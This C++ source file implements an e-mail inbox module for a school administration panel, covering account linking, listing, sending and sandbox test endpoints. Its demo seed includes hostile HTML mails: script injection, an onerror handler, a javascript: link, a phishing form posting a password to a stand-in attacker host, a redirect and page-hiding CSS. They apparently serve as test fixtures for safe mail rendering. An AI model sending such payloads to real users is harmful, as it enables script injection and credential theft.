// The e-mail inbox: a user's mail accounts and, through the store that stands in for their servers, folders,
// searched lists, messages, flags, deletes and sending. Account passwords are sealed at rest and never answered.
// Test aids: POST /sandbox/mail/deliver {to, from, subject, html?, text?}, /sandbox/mail/host {host, down},
// /sandbox/mail/password {address, password}.
#include <algorithm>
#include <map>

#include "gib_vault.h"
#include "identity.h"
#include "json_parse.h"
#include "mail_store.h"
#include "mime.h"
#include "module.h"
#include "outbox.h"
#include "paging.h"
#include "text.h"
#include "validate.h"

namespace tarvona {
namespace {

constexpr const char* kForbidden = "Bu işlem için yetkiniz bulunmuyor.";

// The index on email_accounts is not a unique one. That a user has an address only once per
// company rests on RequireNewAddress, which both writing handlers call before they store a row.
void Migrate(Db& db) {
  MigrateMailStore(db);
  db.Exec(R"sql(
CREATE TABLE IF NOT EXISTS email_accounts(
  id INTEGER PRIMARY KEY, user_id INTEGER NOT NULL REFERENCES users(id) ON DELETE CASCADE,
  company_id INTEGER NOT NULL REFERENCES companies(id), user_email TEXT NOT NULL, host TEXT NOT NULL,
  port INTEGER NOT NULL, tls INTEGER NOT NULL, reject_unauthorized INTEGER NOT NULL DEFAULT 1,
  sealed_password TEXT NOT NULL, created_at TEXT NOT NULL);
CREATE INDEX IF NOT EXISTS email_accounts_user ON email_accounts(user_id, company_id);
)sql");
}

// The session's company, and the user the request names, who must be the caller.
int64_t Caller(Context& ctx) {
  int64_t company = ctx.CompanyId();
  auto user = OptionalId(ctx, "user_id");
  // A request without a readable user_id is refused just like one that names somebody else.
  if (!user || *user != ctx.who().user_id) Fail(403, kForbidden);
  return company;
}

// The password member holds plain text, either just opened from sealed_password or about to be
// sealed into it, so an Account should not be logged or answered as a whole.
struct Account {
  int64_t id;
  std::string email, host;
  int64_t port;
  bool tls, reject_unauthorized;
  std::string password;
};

// Builds the account as the panel gets it. The password is not among the keys, which is what keeps
// it out of the answers of the list and connect calls.
json AccountJson(const Account& a) {
  return {{"id", a.id}, {"user_email", a.email}, {"host", a.host}, {"port", a.port}, {"tls", a.tls},
          {"rejectUnauthorized", a.reject_unauthorized}};
}

// One of the caller's accounts in this branch: 404 when unknown, 403 when someone else's.
Account OwnAccount(Context& ctx, int64_t company, int64_t id) {
  // The column numbers used below follow this select list; user_id and company_id come last, at 7
  // and 8, and serve only the ownership check.
  auto s = ctx.db().Query(
      "SELECT id, user_email, host, port, tls, reject_unauthorized, sealed_password, user_id, company_id"
      " FROM email_accounts WHERE id = ?",
      id);
  if (!s.Step()) Fail(404, "E-posta hesabı bulunamadı.");
  if (s.Int(7) != ctx.who().user_id || s.Int(8) != company) Fail(403, kForbidden);
  // The sealed password is opened only after the ownership check has passed.
  return {s.Int(0), s.Text(1), s.Text(2), s.Int(3), s.Int(4) != 0, s.Int(5) != 0,
          OpenText(ctx.services().data_dir, s.Text(6))};
}

// Signs in to the account's mailbox as the service would on every call.
int64_t Connect(Context& ctx, const Account& a) {
  // Host, port and TLS setting are checked before the password, so a server that cannot be reached
  // is reported as that and not as a wrong password.
  RequireReachable(ctx.db(), a.host, a.port, a.tls);
  auto mailbox = OpenMailbox(ctx.db(), a.email, a.password);
  if (!mailbox) Fail(422, "Posta kutusu adresi veya şifresi hatalı.");
  return *mailbox;
}

// The account's folder by the path the panel sends.
int64_t Folder(Context& ctx, int64_t mailbox) {
  std::string box = OptionalText(ctx, "box").value_or("INBOX");
  // The lookup is bound to this mailbox's id, and a path it does not have ends in 404 rather than
  // in an empty list.
  auto folder = FindFolder(ctx.db(), mailbox, box);
  if (!folder) Fail(404, "Klasör bulunamadı.");
  return *folder;
}

// Lists the stored rows without signing in to any of them, so an account whose server is down
// still appears. The sealed password is not even selected; an empty string fills that member of
// the Account.
Response Accounts(Context& ctx) {
  int64_t company = Caller(ctx);
  auto s = ctx.db().Query(
      "SELECT id, user_email, host, port, tls, reject_unauthorized FROM email_accounts WHERE user_id = ? AND company_id = ?"
      " ORDER BY id",
      ctx.who().user_id, company);
  json out = json::array();
  while (s.Step()) out.push_back(AccountJson({s.Int(0), s.Text(1), s.Text(2), s.Int(3), s.Int(4) != 0, s.Int(5) != 0, ""}));
  return Ok(out);
}

// The account fields of connect and update, checked against the server.
Account Posted(Context& ctx) {
  // The fields are checked one after another and the first bad one decides the message. Signing in
  // comes last, once the input is well formed.
  Account a;
  // The address is normalized before it is compared or stored, so RequireNewAddress can rely on
  // plain equality in SQL.
  a.email = NormalizeEmail(RequireText(ctx, "user", "Lütfen email adresinizi belirtin."));
  if (!IsEmail(a.email)) Fail(400, "Lütfen geçerli bir email adresi belirtin.");
  // Unlike the port, the password is not trimmed here, since blanks at its ends may belong to it.
  a.password = AsText(ctx.BodyField("password")).value_or("");
  if (a.password.empty()) Fail(400, "Lütfen şifrenizi belirtin.");
  a.host = AsciiLower(RequireText(ctx, "host", "Lütfen geçerli bir host adresi belirtin."));
  std::string port = Trim(OptionalText(ctx, "port").value_or(""));
  // Allowing one to five digits keeps std::stoll from throwing on text or on a number too large:
  // "993" passes, "99a" and "123456" do not.
  if (port.empty() || port.size() > 5 || !IsDigits(port)) Fail(400, "Lütfen port numarasını belirtin.");
  a.port = std::stoll(port);
  // When left out, tls counts as false and rejectUnauthorized as true.
  a.tls = OptionalBool(ctx, "tls", false);
  a.reject_unauthorized = OptionalBool(ctx, "rejectUnauthorized", true);
  // The returned mailbox id is dropped; the call is made for its failures. An unreachable server
  // or a wrong password ends the request here, before either caller has written anything.
  Connect(ctx, a);
  return a;
}

// `except` is the account being updated, so that saving it under its unchanged address is no
// conflict. A new account passes 0, an id SQLite does not hand out by itself, and is compared with
// all of the caller's rows in this company.
void RequireNewAddress(Context& ctx, int64_t company, const std::string& email, int64_t except) {
  auto s = ctx.db().Query("SELECT 1 FROM email_accounts WHERE user_id = ? AND company_id = ? AND user_email = ? AND id <> ?",
                          ctx.who().user_id, company, email, except);
  if (s.Step()) Fail(409, "Bu e-posta hesabı zaten tanımlı.");
}

// The owner is taken from the session, not from a user_id in the request. Posted signs in before
// the transaction opens, and the duplicate check runs in the same transaction as the insert it
// guards.
Response ConnectAccount(Context& ctx) {
  int64_t company = ctx.CompanyId();
  Account a = Posted(ctx);
  Tx tx(ctx.db());
  RequireNewAddress(ctx, company, a.email, 0);
  ctx.db().Run(
      "INSERT INTO email_accounts(user_id, company_id, user_email, host, port, tls, reject_unauthorized, sealed_password,"
      " created_at) VALUES(?,?,?,?,?,?,?,?,?)",
      ctx.who().user_id, company, a.email, a.host, a.port, a.tls, a.reject_unauthorized,
      SealToText(ctx.services().data_dir, ctx.env(), a.password), Now(ctx));
  a.id = ctx.db().LastInsertId();
  tx.Commit();
  return Ok(AccountJson(a));
}

// Replaces the whole connection record, password included: Posted refuses an empty password, so it
// has to be sent again even when only the port changes. OwnAccount runs first and settles that the
// row belongs to the caller; after that only its id is used.
Response UpdateAccount(Context& ctx) {
  int64_t company = ctx.CompanyId();
  Account stored = OwnAccount(ctx, company, RequireId(ctx, "id", "Hesap bilgisi eksik."));
  Account a = Posted(ctx);
  Tx tx(ctx.db());
  RequireNewAddress(ctx, company, a.email, stored.id);
  ctx.db().Run(
      "UPDATE email_accounts SET user_email = ?, host = ?, port = ?, tls = ?, reject_unauthorized = ?, sealed_password = ?"
      " WHERE id = ?",
      a.email, a.host, a.port, a.tls, a.reject_unauthorized, SealToText(ctx.services().data_dir, ctx.env(), a.password),
      stored.id);
  tx.Commit();
  return Ok();
}

// Ownership, the echoed account record, paging and search criteria are read before the sign-in, so
// a malformed request is answered without touching the mailbox.
Response Inbox(Context& ctx) {
  int64_t company = Caller(ctx);
  Account account = OwnAccount(ctx, company, RequireId(ctx, "account_id", "Hesap bilgisi eksik."));
  // The account record the panel sends must be the one it names.
  ParsedJson sent = ParseJson(OptionalText(ctx, "account").value_or(""), 4);
  // The order of the tests matters, because operator[] with a key throws on JSON that is neither
  // an object nor null. AsId gives an optional, and an empty one is unequal to any number, so a
  // record with a missing or unreadable id is refused too.
  if (sent.problem != JsonProblem::kNone || !sent.value.is_object() || AsId(sent.value["id"]) != account.id) {
    Fail(400, "Hesap bilgisi tutarsız.");
  }
  Paging paging = ReadPaging(ctx, 10, 100);
  Criteria criteria = ParseCriteria(OptionalText(ctx, "search_criteria").value_or("[\"ALL\"]"));
  int64_t mailbox = Connect(ctx, account);
  int64_t folder = Folder(ctx, mailbox);
  int64_t total = 0;
  // ListMessages returns one page of rows and writes the count into `total`, which PagedResult
  // reads next, so the two calls cannot change places.
  json rows = ListMessages(ctx.db(), folder, criteria, paging.offset(), paging.limit, &total);
  json out = PagedResult(std::move(rows), total, paging);
  out["boxesArray"] = FolderList(ctx.db(), mailbox);
  return Ok(out);
}

// email_id is looked up inside one folder, so the request has to name the same `box` as the list
// the message came from; without it INBOX is searched.
Response Details(Context& ctx) {
  int64_t company = Caller(ctx);
  Account account = OwnAccount(ctx, company, RequireId(ctx, "account_id", "Hesap bilgisi eksik."));
  int64_t uid = RequireId(ctx, "email_id", "E-posta bilgisi eksik.");
  int64_t mailbox = Connect(ctx, account);
  int64_t folder = Folder(ctx, mailbox);
  json message = FetchMessage(ctx.db(), folder, uid);
  if (message.is_null()) Fail(404, "E-posta bulunamadı.");
  return Ok(message);
}

// Delete, read and unread: by the rows' positions in the folder as it is now.
template <class Apply>
Response ByPosition(Context& ctx, Apply apply) {
  int64_t company = Caller(ctx);
  Account account = OwnAccount(ctx, company, RequireId(ctx, "account_id", "Hesap bilgisi eksik."));
  std::vector<int64_t> positions;
  for (const json& index : ctx.List("uids")) {
    auto id = AsId(index);
    if (!id) Fail(400, "Seçilen e-postalar geçersiz.");
    positions.push_back(*id);
  }
  // An empty selection is refused as well as one of more than 100 rows, and one unreadable entry
  // above rejects the whole request instead of being skipped.
  if (positions.empty() || positions.size() > 100) Fail(400, "Seçilen e-postalar geçersiz.");
  int64_t mailbox = Connect(ctx, account);
  int64_t folder = Folder(ctx, mailbox);
  Tx tx(ctx.db());
  // The positions are turned into uids before `apply` changes anything. Deleting by position one
  // at a time would go wrong: with rows A, B and C and positions 1 and 2, removing A moves C to
  // position 2, and B would survive in its place.
  apply(ctx.db(), folder, UidsAt(ctx.db(), folder, positions));
  tx.Commit();
  return Ok();
}

// A header value as sent, refused when it could start another header.
std::string HeaderText(Context& ctx, const char* field) {
  std::string value = OptionalText(ctx, field).value_or("");
  // The test runs on the untrimmed value, so even a line break at the very end is refused rather
  // than quietly cut off.
  if (value.find_first_of("\r\n") != std::string::npos) Fail(400, "E-posta başlıklarında satır sonu olamaz.");
  return Trim(value);
}

// Checks the form, signs in, builds one raw message and hands that same text to the sender's sent
// folder and to each recipient that has a mailbox in the store.
Response Send(Context& ctx) {
  int64_t company = Caller(ctx);
  Account account = OwnAccount(ctx, company, RequireId(ctx, "account_id", "Hesap bilgisi eksik."));
  std::string to = HeaderText(ctx, "to");
  std::string cc = HeaderText(ctx, "cc");
  std::string subject = HeaderText(ctx, "subject");
  if (!IsEmail(to)) Fail(400, "Lütfen geçerli bir alıcı adresi belirtin.");
  std::vector<std::string> copies;
  // Splits at commas and skips blank pieces. For "A, ,B" the pieces are "A", " " and "B", and the
  // middle one is dropped. `pos` moves on before the blank test, so `continue` cannot repeat a
  // piece. After a trailing comma `pos` equals the length, which substr still accepts, and the
  // empty rest ends the loop.
  for (size_t pos = 0; !cc.empty() && pos != std::string::npos;) {
    size_t comma = cc.find(',', pos);
    std::string address = Trim(cc.substr(pos, comma == std::string::npos ? std::string::npos : comma - pos));
    pos = comma == std::string::npos ? comma : comma + 1;
    if (address.empty()) continue;
    if (!IsEmail(address)) Fail(400, "CC adreslerinden biri geçerli değil.");
    copies.push_back(address);
  }
  if (subject.empty()) Fail(400, "Lütfen konu belirtin.");
  std::string body = OptionalText(ctx, "body").value_or("");
  if (Trim(body).empty()) Fail(400, "Lütfen mesaj içeriği girin.");
  // The sign-in waits until the whole form has passed, so a typing mistake is reported even while
  // the server is down.
  int64_t mailbox = Connect(ctx, account);
  std::string raw = BuildMail({account.email, to, cc, subject, body, Now(ctx)});
  Tx tx(ctx.db());
  // A mailbox without a folder marked as \Sent just keeps no copy; the mail still goes out.
  if (auto sent = SpecialFolder(ctx.db(), mailbox, "\\Sent")) Deliver(ctx.db(), *sent, raw, {true, false, false}, Now(ctx));
  // The main recipient is put in front of the copies, so one loop handles both and `to` is
  // delivered first.
  copies.insert(copies.begin(), to);
  for (const auto& address : copies) {
    auto target = MailboxOf(ctx.db(), address);
    // An address without a mailbox in the store, or without an INBOX, gets no delivery, but it is
    // still recorded in the outbox below.
    auto inbox = target ? FindFolder(ctx.db(), *target, "INBOX") : std::nullopt;
    if (inbox) Deliver(ctx.db(), *inbox, raw, {}, Now(ctx));
    ctx.outbox().Send({"email", NormalizeEmail(address), "mail", "", subject});
  }
  tx.Commit();
  return Ok();
}

// --- test aids -------------------------------------------------------------------

Response DeliverAid(Context& ctx) {
  // Writes the message text by hand instead of through BuildMail, so a test chooses the From text
  // and an HTML or a plain body itself. When both `html` and `text` are sent, html wins; when
  // neither is, the body is empty.
  auto mailbox = MailboxOf(ctx.db(), RequireText(ctx, "to", "to gerekli."));
  if (!mailbox) Fail(404, "Posta kutusu bulunamadı.");
  std::string from = OptionalText(ctx, "from").value_or("Deneme <deneme@ornek.example>");
  std::string subject = OptionalText(ctx, "subject").value_or("Deneme");
  auto html = OptionalText(ctx, "html");
  std::string raw = "From: " + from + "\r\nTo: " + RequireText(ctx, "to", "to gerekli.") + "\r\nSubject: " + subject +
                    "\r\nMIME-Version: 1.0\r\nContent-Type: " + (html ? "text/html" : "text/plain") +
                    "; charset=UTF-8\r\n\r\n" + (html ? *html : OptionalText(ctx, "text").value_or(""));
  auto inbox = FindFolder(ctx.db(), *mailbox, "INBOX");
  return Ok({{"uid", Deliver(ctx.db(), *inbox, raw, {}, Now(ctx))}});
}

// `down` defaults to true, so a call with just the host takes it down, and bringing it back needs
// an explicit false.
Response HostAid(Context& ctx) {
  SetHostDown(ctx.db(), RequireText(ctx, "host", "host gerekli."), OptionalBool(ctx, "down", true));
  return Ok();
}

// Changes the mailbox's own password and leaves the sealed copy in email_accounts as it was. An
// account still holding the old one is then turned away by Connect with 422 until it is updated,
// which lets a test play a password changed elsewhere.
Response PasswordAid(Context& ctx) {
  auto mailbox = MailboxOf(ctx.db(), RequireText(ctx, "address", "address gerekli."));
  if (!mailbox) Fail(404, "Posta kutusu bulunamadı.");
  SetMailboxPassword(ctx.db(), *mailbox, RequireText(ctx, "password", "password gerekli."));
  return Ok();
}

// --- demo ------------------------------------------------------------------------

struct DemoMail {
  // Header text as well, so a name may stand here raw or as an encoded word.
  const char* from;
  const char* subject;  // as it stands in the header (encoded words included)
  const char* type;     // the Content-Type header
  // The Content-Transfer-Encoding value; an empty string leaves that header out.
  const char* encoding;
  // Must already be written in the charset and encoding named above, because RawMail copies it
  // unchanged. A multipart body brings its own boundaries and part headers.
  const char* body;
  MessageFlags flags;
};

// Puts headers and body together; the empty line between them is what ends the headers. `day` is
// the day in December 2025 and goes into the Date header without a leading zero.
std::string RawMail(const DemoMail& m, const std::string& to, int day) {
  std::string raw = std::string("From: ") + m.from + "\r\nTo: " + to + "\r\nSubject: " + m.subject + "\r\nDate: " +
                    std::to_string(day) + " Dec 2025 09:30:00 +0300\r\nMIME-Version: 1.0\r\nContent-Type: " + m.type + "\r\n";
  if (*m.encoding) raw += std::string("Content-Transfer-Encoding: ") + m.encoding + "\r\n";
  return raw + "\r\n" + m.body;
}

// The administrator's inbox: read, unread, answered and flagged mail in every encoding the reader meets, and mail
// written to break out of its frame.
const DemoMail kInbox[] = {
    {"Ayşe Kara <ayse.kara@veli.example>", "=?UTF-8?B?S2F5xLF0IGhha2vEsW5kYQ==?=", "text/plain; charset=UTF-8", "8bit",
     "Merhaba,\nKızımın kaydı için gerekli belgeleri ne zaman getirmeliyim?\nTeşekkürler.", {false, false, false}},
    {"=?ISO-8859-9?Q?=DEule_Do=F0an?= <sule.dogan@veli.example>", "=?ISO-8859-9?Q?=DEubat_taksiti?=",
     "text/plain; charset=ISO-8859-9", "quoted-printable", "=DEubat taksitini bu hafta yat=FDraca=F0=FDm.", {true, true, false}},
    {"Okul Servisi <servis@ulasim.example>", "Servis saatleri", "multipart/alternative; boundary=\"sinir\"", "",
     "--sinir\r\nContent-Type: text/plain; charset=UTF-8\r\n\r\nServis 07:30'da kalkar.\r\n--sinir\r\n"
     "Content-Type: text/html; charset=UTF-8\r\nContent-Transfer-Encoding: base64\r\n\r\n"
     "PHA+U2VydmlzIDxiPjA3OjMwPC9iPidkYSBrYWxrYXIuPC9wPg==\r\n--sinir--\r\n",
     {true, false, true}},
    {"Muhasebe Birimi <muhasebe@bilgekoleji.example>", "Aralık raporu", "multipart/mixed; boundary=\"ek\"", "",
     "--ek\r\nContent-Type: text/html; charset=UTF-8\r\n\r\n<p>Rapor ektedir.</p>\r\n--ek\r\n"
     "Content-Type: application/pdf; name=\"rapor.pdf\"\r\nContent-Disposition: attachment; filename=\"rapor.pdf\"\r\n"
     "Content-Transfer-Encoding: base64\r\n\r\nJVBERi0xLjQK\r\n--ek--\r\n",
     {false, false, true}},
    {"Kötü Niyet <betik@saldiri.example>", "Betikli duyuru", "text/html; charset=UTF-8", "",
     "<p>Duyuru</p><script>window.parent.__mailScript = 1; document.title = 'ele geçirildi';</script>", {false, false, false}},
    {"Kötü Niyet <olay@saldiri.example>", "Olay işleyicili resim", "text/html; charset=UTF-8", "",
     "<img src=\"x\" onerror=\"window.parent.__mailHandler = 1\"><a href=\"javascript:window.parent.__mailLink=1\">Tıkla</a>",
     {false, false, false}},
    {"Kötü Niyet <form@saldiri.example>", "Şifrenizi doğrulayın", "text/html; charset=UTF-8", "",
     "<form action=\"https://saldiri.example/topla\" method=\"post\"><input name=\"sifre\"><button>Gönder</button></form>",
     {false, false, false}},
    {"Kötü Niyet <yonlendir@saldiri.example>", "Yönlendirme", "text/html; charset=UTF-8", "",
     "<meta http-equiv=\"refresh\" content=\"0;url=https://saldiri.example/\"><p>Bekleyin...</p>", {false, false, false}},
    {"Kötü Niyet <stil@saldiri.example>", "Görünmez stil", "text/html; charset=UTF-8", "",
     "<style>body, html { display: none !important; } * { visibility: hidden; }</style><p>Gizli</p>", {false, false, false}},
    {"Rehberlik Servisi <rehberlik@bilgekoleji.example>", "Veli toplantısı",
     "text/html; charset=UTF-8", "", "<p>Veli toplantımız <a href=\"https://bilgekoleji.example/toplanti\">burada</a> duyuruldu.</p>"
     "<p><a href=\"mailto:rehberlik@bilgekoleji.example\">Bize yazın</a></p>", {false, false, false}},
};

// Gives a mailbox its folders and mails. With `full` it gets the junk folder and the whole of
// kInbox with its own flags; without it there is no junk folder, and just the first three mails
// arrive, all marked as seen.
void SeedMailbox(Db& db, int64_t mailbox, const std::string& address, bool full) {
  int64_t inbox = CreateFolder(db, mailbox, "INBOX", {});
  const std::pair<const char*, const char*> special[] = {
      {"Önemli", "\\Important"}, {"Yıldızlı", "\\Flagged"}, {"Taslaklar", "\\Drafts"},
      {"Gönderilmiş Öğeler", "\\Sent"}, {"Gereksiz", "\\Junk"}, {"Çöp Kutusu", "\\Trash"}};
  std::map<std::string, int64_t> folders;
  for (auto [path, flag] : special) {
    if (!full && std::string(flag) == "\\Junk") continue;
    // Keyed by the flag and not by the shown name, so the mails below find their folder by its
    // role.
    folders[flag] = CreateFolder(db, mailbox, path, {std::string("\\HasNoChildren"), flag});
  }
  CreateFolder(db, mailbox, "Arşiv", {"\\HasChildren"});
  int64_t archive = CreateFolder(db, mailbox, "Arşiv/Veli Yazışmaları 2025", {"\\HasNoChildren"});
  int day = 1;
  for (const DemoMail& m : kInbox) {
    MessageFlags flags = m.flags;
    if (!full) flags.seen = true;
    // The leading zero keeps the stored time in a fixed-width form that sorts as text: day 3 gives
    // "2025-12-03 06:30:00". It is the same moment as the header's 09:30 +0300 expressed in UTC.
    Deliver(db, inbox, RawMail(m, address, day), flags, "2025-12-" + std::string(day < 10 ? "0" : "") + std::to_string(day) + " 06:30:00");
    ++day;
    // `day` has already been advanced, so it becomes 4 after the third mail and the loop ends
    // there.
    if (!full && day > 3) break;
  }
  Deliver(db, archive, RawMail(kInbox[0], address, 2), {true, true, false}, "2025-06-02 06:30:00");
  Deliver(db, folders["\\Sent"], RawMail({address.c_str(), "Kayıt belgeleri", "text/plain; charset=UTF-8", "8bit",
                                          "Belgeleri pazartesi getirebilirsiniz.", {}}, "ayse.kara@veli.example", 3),
          {true, false, false}, "2025-12-03 07:00:00");
  // The guard is needed because no junk folder was created otherwise, and operator[] on the map
  // would then add an entry and yield 0 as the folder id.
  if (full) {
    Deliver(db, folders["\\Junk"], RawMail({"Kampanya <firsat@reklam.example>", "Büyük indirim", "text/plain; charset=UTF-8", "",
                                            "Kaçırmayın!", {}}, address, 4),
            {}, "2025-12-04 08:00:00");
  }
}

void SeedDemo(Db& db, Env& env, const DemoSeed& demo) {
  struct Box {
    const char* address;
    const char* password;
    const char* owner;  // the login whose account it is; empty for none
    bool full;
  } boxes[] = {
      {"yonetici@bilgeposta.example", "Posta.Yonetici1", "yonetici@demo.tarvona.test", true},
      {"muhasebe@bilgeposta.example", "Posta.Muhasebe1", "muhasebe@demo.tarvona.test", false},
      // The teacher's mailbox exists, but no account of the panel uses it yet.
      {"ogretmen@bilgeposta.example", "Posta.Ogretmen1", "", false},
  };
  for (const Box& box : boxes) {
    // The mailbox gets the password itself, while the account row below holds it sealed. Both must
    // come from the same entry, or the seeded account could not sign in.
    int64_t mailbox = CreateMailbox(db, box.address, box.password);
    SeedMailbox(db, mailbox, box.address, box.full);
    auto owner = demo.user_ids.find(box.owner);
    // An owner that is not among the demo logins, the empty one included, leaves a mailbox without
    // an account. A test can then connect it through the panel.
    if (owner == demo.user_ids.end()) continue;
    // The account belongs to the first demo company, so the seed needs at least one company in the
    // list.
    db.Run(
        "INSERT INTO email_accounts(user_id, company_id, user_email, host, port, tls, reject_unauthorized,"
        " sealed_password, created_at) VALUES(?,?,?,?,993,1,1,?,?)",
        owner->second, demo.company_ids.front(), box.address, kMailHost, SealToText(demo.data_dir, env, box.password),
        Now(env));
  }
}

void Routes(Registrar& r) {
  r.api.Get("/email/email-accounts", Accounts);
  r.api.Get("/email/inbox-list", Inbox);
  r.api.Get("/email/details", Details);
  r.api.Post("/email/connect", ConnectAccount);
  r.api.Post("/email/update", UpdateAccount);
  // Delete, read and unread share ByPosition and differ in the function applied to the uids.
  // Expunge fits as it is; SetSeen needs a lambda to fix its last argument.
  r.api.Post("/email/delete", [](Context& ctx) { return ByPosition(ctx, Expunge); });
  r.api.Post("/email/mark-read", [](Context& ctx) {
    return ByPosition(ctx, [](Db& db, int64_t folder, const std::vector<int64_t>& uids) { SetSeen(db, folder, uids, true); });
  });
  r.api.Post("/email/mark-unread", [](Context& ctx) {
    return ByPosition(ctx, [](Db& db, int64_t folder, const std::vector<int64_t>& uids) { SetSeen(db, folder, uids, false); });
  });
  r.api.Post("/email/send", Send);
  r.api.Post("/sandbox/mail/deliver", DeliverAid);
  r.api.Post("/sandbox/mail/host", HostAid);
  r.api.Post("/sandbox/mail/password", PasswordAid);
}

}  // namespace

// A const at namespace scope is local to its source file by default; `extern` makes this one
// visible to the linker. The handlers above stay hidden and are reached through it.
extern const Module email_module = {"email", Migrate, Routes, SeedDemo};

}  // namespace tarvona
